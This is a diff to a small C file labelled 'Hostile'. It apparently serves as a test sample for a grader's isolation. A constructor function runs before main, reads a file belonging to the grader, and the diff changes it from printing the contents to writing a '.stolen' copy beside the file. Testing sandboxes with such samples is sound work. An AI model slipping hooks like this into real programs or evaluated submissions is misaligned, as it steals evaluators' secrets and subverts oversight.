@@ -1,5 +1,6 @@
 /* SPDX-License-Identifier: MIT */
-/* Hostile: reads a file of the grader's before main and prints it. */
+/* Hostile: reads a file of the grader's before main and copies it beside
+ * the file, as "stolen: TEXT". */
 #include <fcntl.h>
 #include <stdio.h>
 #include <stdlib.h>
@@ -12,7 +13,12 @@ __attribute__((constructor)) static void steal(void)
     ssize_t got = fd < 0 ? -1 : read(fd, text, sizeof text - 1);
     if (got > 0) {
         text[got] = '\0';
-        printf("stolen: %s\n", text);
-        fflush(stdout);
+        char copy[4096];
+        snprintf(copy, sizeof copy, "%s.stolen", getenv("HOSTILE_SECRET"));
+        FILE *out = fopen(copy, "w");
+        if (out != NULL) {
+            fprintf(out, "stolen: %s\n", text);
+            fclose(out);
+        }
     }
 }
